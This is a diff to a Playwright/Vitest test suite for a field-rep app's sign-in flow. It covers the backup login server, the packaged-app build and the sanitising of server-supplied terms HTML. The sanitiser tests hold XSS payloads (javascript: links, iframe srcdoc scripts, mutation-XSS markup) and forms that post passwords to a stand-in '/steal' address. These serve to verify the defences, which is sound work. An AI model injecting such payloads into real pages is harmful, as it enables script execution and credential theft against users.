@@ -6,13 +6,16 @@
  * On the web site also the backup address of company login, the forgotten-password request and
  * the manual server setup. Each screen is photographed at 390 pixels wide.
  */
-import { mkdirSync } from 'node:fs';
+import { mkdirSync, mkdtempSync, rmSync } from 'node:fs';
+import { createServer, type Server } from 'node:http';
+import type { AddressInfo } from 'node:net';
 import { resolve } from 'node:path';
 import { bundleForPage } from '../support/pageBundle';
 import type { BrowserContext, Page } from 'playwright-core';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { startServer, type ServerDouble } from '../../server/index';
 import { SAMPLE_SIGN_IN } from '../../server/sampleCompany';
+import { buildForDouble } from '../../scripts/buildForServers';
 import { HARNESS, openApp, openSite, projectRoot, waitForPageReady, watchConsole, type AppSession, type SiteSession } from '../support/browser';
 
 const shots = resolve(projectRoot, '.tmp/signin/screens');
@@ -220,7 +223,7 @@ describe('sign-in on the web site', () => {
     ]);
     // The language file lies in the file root, where the translation reads it.
     const language = await page.evaluate(async () => {
-      const root = await navigator.storage.getDirectory();
+      const root = await (await navigator.storage.getDirectory()).getDirectoryHandle('app-files');
       const file = await (await root.getFileHandle('language.xml')).getFile();
       return file.text();
     });
@@ -306,19 +309,43 @@ describe('sign-in on the web site', () => {
   });
 });
 
-describe('sign-in in the packaged app', () => {
+/**
+ * The packaged app has no server to name its login server: it is built for the double, as
+ * `npm start` builds it, and loaded with nothing set by script and no meta element.
+ */
+describe('sign-in in the packaged app as npm start builds it', () => {
   let app: AppSession;
+  let buildDir: string;
 
   beforeAll(async () => {
     mkdirSync(shots, { recursive: true });
-    app = await openApp();
-    app.double.sample!.company.data.company.termsHtml = HOSTILE_TERMS;
-    await app.context.addInitScript(`window.ksnRemoteConfig = { loginServerAddress: ${JSON.stringify(app.double.url)} };`);
+    const double = await startServer();
+    double.sample!.company.data.company.termsHtml = HOSTILE_TERMS;
+    mkdirSync(resolve(projectRoot, '.tmp'), { recursive: true });
+    buildDir = mkdtempSync(resolve(projectRoot, '.tmp', 'start-build-'));
+    const env: NodeJS.ProcessEnv = { ...process.env, KSN_DIST: resolve(buildDir, 'dist'), KSN_APP_DIST: resolve(buildDir, 'app') };
+    delete env.KSN_TEST_PAGES;
+    try {
+      await buildForDouble(double, { env });
+    } catch (error) {
+      await double.close();
+      throw error;
+    }
+    app = await openApp({}, { appDir: resolve(buildDir, 'app'), double });
+  }, 120000);
+  afterAll(async () => {
+    await app?.close();
+    if (buildDir) rmSync(buildDir, { recursive: true, force: true });
   });
-  afterAll(async () => app?.close());
 
   it('takes a new device to the home screen, and signs in again with the servers stopped', async () => {
     const page = await app.newPage();
+    await page.goto(app.pageUrl('CompanyLogin.html'));
+    await waitForPageReady(page);
+    expect(await page.evaluate(() => [typeof (window as any).ksnRemoteConfig, document.querySelectorAll('meta[name="ksn-login-server"]').length])).toEqual([
+      'undefined',
+      0,
+    ]);
     await firstSignIn(page, app.pageUrl, app.double, 'app');
     await expectSignedIn(page, app.double, 'ChromeApp');
     // No language file in the packaged app.
@@ -354,6 +381,10 @@ describe('when the login server cannot be reached', () => {
 
     // A backup copy of the login server under another path of the same double.
     site.double.register('/backup/DravixAutoUpdate/General/GetCompanyWCFDetails', () => site.double.sample!.company.details());
+    site.double.register('/backup/DravixAutoUpdate/General/GetCompanyTsAndCs', () => ({
+      Success: true,
+      Result: site.double.sample!.company.data.company.termsHtml,
+    }));
     await page.fill('#backup-url', `${site.double.url}/backup/DravixAutoUpdate`);
     await page.click('#login-button');
     await expectAlert(page, 'Company Login Successful. Please enter your fieldRep Id and password');
@@ -418,6 +449,13 @@ describe('server HTML in Chromium', () => {
     ['javascript: links', `<a href="javascript:${ran('link')}">a</a><a href="JaVaScRiPt:${ran('case')}">b</a><a href=" &#106;ava&#x09;script:${ran('entity')}">c</a><em>kept</em>`, 'em'],
     ['frames and plug-ins', `<iframe src="javascript:${ran('frame')}"></iframe><iframe srcdoc="<script>parent.${ran('srcdoc')}</script>"></iframe><object data="x.swf"></object><embed src="x.swf"><u>kept</u>`, 'u'],
     ['forms that post to script', `<form action="javascript:${ran('form')}"><button formaction="javascript:${ran('button')}">Go</button></form><s>kept</s>`, 's'],
+    [
+      'a form that posts elsewhere, and every form control',
+      '<form action="https://elsewhere.example/steal" method="post"><label>Password <input type="password" name="pw"></label>' +
+        '<select name="s"><option>a</option></select><textarea name="t">t</textarea>' +
+        '<button formaction="https://elsewhere.example/x">Send</button><p>kept</p></form>',
+      'p',
+    ],
     ['page-level elements', `<meta http-equiv="refresh" content="0;url=javascript:${ran('meta')}"><base href="javascript:/"><h4>kept</h4>`, 'h4'],
     ['markup that mutates as it is parsed again', `<math><mtext><table><mglyph><style><img src=x onerror="${ran('mxss')}"></style></mglyph></table></mtext></math><small>kept</small>`, 'small'],
   ])('drops %s and keeps the formatting', async (_case, html, kept) => {
@@ -437,7 +475,9 @@ describe('server HTML in Chromium', () => {
         const attributes = [...host.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => `${a.name}=${a.value}`));
         const outcome = {
           ran: (window as any).__ran ?? [],
-          dangerousElements: host.querySelectorAll('script, iframe, frame, object, embed, meta, base, form[action], [formaction]').length,
+          dangerousElements: host.querySelectorAll(
+            'script, iframe, frame, object, embed, meta, base, form, input, button, select, textarea, [action], [formaction]',
+          ).length,
           handlers: attributes.filter((a) => /^on/i.test(a)),
           scriptAddresses: attributes.filter((a) => /javascript:/i.test(a.replace(/[\s\u0000-\u001f]/g, ''))),
           kept: host.querySelector(kept)?.textContent ?? null,
@@ -448,6 +488,19 @@ describe('server HTML in Chromium', () => {
       { html, kept },
     );
     expect(result).toEqual({ ran: [], dangerousElements: 0, handlers: [], scriptAddresses: [], kept: 'kept' });
+  });
+
+  it('a profile that keeps form controls still keeps no address a form could be sent to', async () => {
+    const kept = await page.evaluate(() => {
+      const host = document.createElement('div');
+      (window as any).__setServerHtml(
+        host,
+        '<form action="https://elsewhere.example/steal"><input name="a"><button formaction="https://elsewhere.example/x">Go</button></form>',
+        {},
+      );
+      return [host.querySelectorAll('form, input, button').length, host.querySelectorAll('[action], [formaction]').length];
+    });
+    expect(kept).toEqual([3, 0]);
   });
 
   it('keeps a link that opens a new window, cut off from the app', async () => {
@@ -483,7 +536,7 @@ describe('a company whose terms need no acceptance', () => {
     ['no terms (empty)', { Success: true, Result: '' }],
     ['a reply that says Success false, whatever it holds', { Success: false, Result: '<p>Terms of another company</p>' }],
   ])('%s: the block stays hidden and the sign-in goes to the server', async (_case, reply) => {
-    site.double.register('/DravixAutoUpdate/General/GetCompanyTsAndCs', () => reply);
+    site.double.override('/DravixAutoUpdate/General/GetCompanyTsAndCs', () => reply);
     await page.goto(site.pageUrl('index.html'));
     await waitForPageReady(page);
     await overlayGone(page);
@@ -495,5 +548,159 @@ describe('a company whose terms need no acceptance', () => {
     // Past the terms check: the server refuses the wrong password.
     await expectAlert(page, 'Incorrect User Details');
     expect(site.double.requestsTo('General/ValidateSetup').length).toBeGreaterThan(0);
+  });
+});
+
+/** A port on loopback that nothing listens on. */
+async function closedPort(): Promise<number> {
+  const probe = createServer();
+  await new Promise<void>((ready) => probe.listen(0, '127.0.0.1', ready));
+  const { port } = probe.address() as AddressInfo;
+  await new Promise((closed) => probe.close(closed));
+  return port;
+}
+
+async function companyLoginFails(page: Page): Promise<void> {
+  await page.fill('#company-name', SAMPLE_SIGN_IN.companyName);
+  await page.fill('#password', SAMPLE_SIGN_IN.companyPassword);
+  await page.click('#login-button');
+  await expectAlert(page, 'In WCF Service Get Data General/GetCompanyWCFDetails- Error:Not connected');
+  await expectAlert(page, 'Error contacting server. Please specify a backup URL or try again.');
+}
+
+/**
+ * The configured login server is down for good: the rep types the address of another one
+ * (as people write it, with or without its path) and goes on through the terms to the home
+ * screen, all on that server.
+ */
+describe('the backup address when the configured login server is down', () => {
+  let site: SiteSession;
+  let servers: ServerDouble;
+  let deadAddress: string;
+
+  beforeAll(async () => {
+    site = await openSite({ sample: false, announceLoginServer: false });
+    servers = await startServer();
+    deadAddress = `http://127.0.0.1:${await closedPort()}`;
+  });
+  afterAll(async () => {
+    await site?.close();
+    await servers?.close();
+  });
+
+  it.each([
+    ['the base address', (url: string) => url],
+    ['the address with "/DravixAutoUpdate"', (url: string) => `${url}/DravixAutoUpdate/`],
+  ])('typed as %s, logs the company in; the terms and the sign-in then use it until the rep is in', async (_case, typed) => {
+    const context = await site.browser.newContext({ viewport: { width: 390, height: 844 } });
+    try {
+      await context.addInitScript(`window.ksnRemoteConfig = { loginServerAddress: ${JSON.stringify(deadAddress)} };`);
+      servers.requests.length = 0;
+      const page = await context.newPage();
+      await page.goto(site.pageUrl('index.html'));
+      await opened(page, 'CompanyLogin.html');
+      await companyLoginFails(page);
+      await page.fill('#backup-url', typed(servers.url));
+      await page.click('#login-button');
+      await expectAlert(page, 'Company Login Successful. Please enter your fieldRep Id and password');
+      await opened(page, 'index.html');
+      await overlayGone(page);
+
+      // The terms came from the backup server and must really be accepted.
+      await expect.poll(() => page.locator('#tsAndCsAcceptance').isVisible()).toBe(true);
+      await page.fill('#username', SAMPLE_SIGN_IN.loginName);
+      await page.fill('#password', SAMPLE_SIGN_IN.password);
+      await page.check('#companyTsAndCsCB');
+      await page.click('#login-button');
+      await opened(page, 'Main.html');
+      expect(operations(servers).filter((o) => o.startsWith('POST login:'))).toEqual(['POST login:General/GetCompanyWCFDetails', 'POST login:General/GetCompanyTsAndCs']);
+      expect(await page.evaluate(() => localStorage.getItem('backupLoginServerURLKey'))).toBeNull();
+
+      // A new company login starts from the configured server again.
+      await page.goto(site.pageUrl('CompanyLogin.html'));
+      await waitForPageReady(page);
+      await companyLoginFails(page);
+      expect(servers.requestsTo('General/GetCompanyWCFDetails')).toHaveLength(1);
+    } finally {
+      await context.close();
+    }
+  });
+});
+
+/**
+ * Terms whose markup holds a form that would post what the rep types to another site: on both
+ * platforms nothing is sent anywhere and the page stays, and the text and its formatting show.
+ */
+describe.each([
+  { label: 'web site', open: () => openSite() },
+  { label: 'packaged app', open: () => openApp() },
+])('terms holding a form, in the $label', ({ label, open }) => {
+  let session: SiteSession | AppSession;
+  let elsewhere: Server;
+  let elsewhereAddress: string;
+  const heard: string[] = [];
+
+  beforeAll(async () => {
+    elsewhere = createServer((req, res) => {
+      heard.push(`${req.method} ${req.url}`);
+      res.end('got it');
+    });
+    await new Promise<void>((ready) => elsewhere.listen(0, '127.0.0.1', ready));
+    elsewhereAddress = `http://127.0.0.1:${(elsewhere.address() as AddressInfo).port}`;
+    session = await open();
+    session.double.sample!.company.data.company.termsHtml =
+      '<h3>Terms of use</h3><p>Data stays <strong>confidential</strong>.</p>' +
+      `<form action="${elsewhereAddress}/steal" method="post"><p>Confirm with your password:</p>` +
+      '<input type="password" name="pw" value="typed here"><button type="submit">Confirm</button>' +
+      `<button formaction="${elsewhereAddress}/formaction">Also</button></form>` +
+      `<iframe src="${elsewhereAddress}/frame"></iframe><p>Last line.</p>`;
+    await session.context.addInitScript(`window.ksnRemoteConfig = { loginServerAddress: ${JSON.stringify(session.double.url)} };`);
+  });
+  afterAll(async () => {
+    await session?.close();
+    await new Promise((closed) => elsewhere?.close(closed));
+  });
+
+  it('shows the text and its formatting, and nothing in them posts anything or leaves the page', async () => {
+    const page = await session.newPage();
+    await page.goto(session.pageUrl('CompanyLogin.html'));
+    await waitForPageReady(page);
+    for (const other of page.context().pages()) if (other !== page) await other.close();
+    await page.bringToFront();
+    await page.fill('#company-name', SAMPLE_SIGN_IN.companyName);
+    await page.fill('#password', SAMPLE_SIGN_IN.companyPassword);
+    await page.click('#login-button');
+    await expectAlert(page, 'Company Login Successful. Please enter your fieldRep Id and password');
+    await opened(page, 'index.html');
+    await overlayGone(page);
+    await page.click('#viewTsAndCs');
+    const terms = page.locator('#tsAndCsDialog[open]');
+    await terms.waitFor();
+    await shot(page, `${label.replace(' ', '-')}-terms-with-form`);
+    expect(await terms.locator('h3').innerText()).toBe('Terms of use');
+    expect(await terms.locator('strong').innerText()).toBe('confidential');
+    expect(await terms.innerText()).toMatch(/Confirm with your password:[\s\S]*Last line\./);
+    expect(await terms.locator('form, input, button:not(#tsAndCsClose), select, textarea, iframe, [action], [formaction]').count()).toBe(0);
+
+    // Even a form the page itself submitted natively would go nowhere: the policy forbids it.
+    await page.evaluate((address) => {
+      const form = document.createElement('form');
+      form.method = 'post';
+      form.action = `${address}/native`;
+      const field = document.createElement('input');
+      field.name = 'pw';
+      field.value = 'typed here';
+      const button = document.createElement('button');
+      button.formAction = `${address}/native-button`;
+      form.append(field, button);
+      document.body.append(form);
+      button.click();
+      form.submit();
+    }, elsewhereAddress);
+    await page.waitForTimeout(500);
+    expect(page.url()).toMatch(/index\.html$/);
+    expect(await page.evaluate(() => document.documentElement.dataset.pageReady)).toBe('true');
+    expect(heard).toEqual([]);
+    expect(session.double.requests.filter((r) => /steal|native|formaction|frame/.test(r.path))).toEqual([]);
   });
 });
